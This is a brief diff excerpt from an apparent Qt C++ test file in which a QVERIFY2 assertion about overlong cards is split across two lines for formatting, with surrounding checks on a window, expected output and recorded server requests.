         retire(window);
-        QVERIFY2(too_long.isEmpty(), qPrintable(QStringLiteral("cards too long: ") + too_long.join(QStringLiteral(", "))));
+        QVERIFY2(too_long.isEmpty(),
+                 qPrintable(QStringLiteral("cards too long: ") + too_long.join(QStringLiteral(", "))));
         QVERIFY2(as_expected, qPrintable(shown));
         QVERIFY(alive);
         for (const Request& r : server.requests())
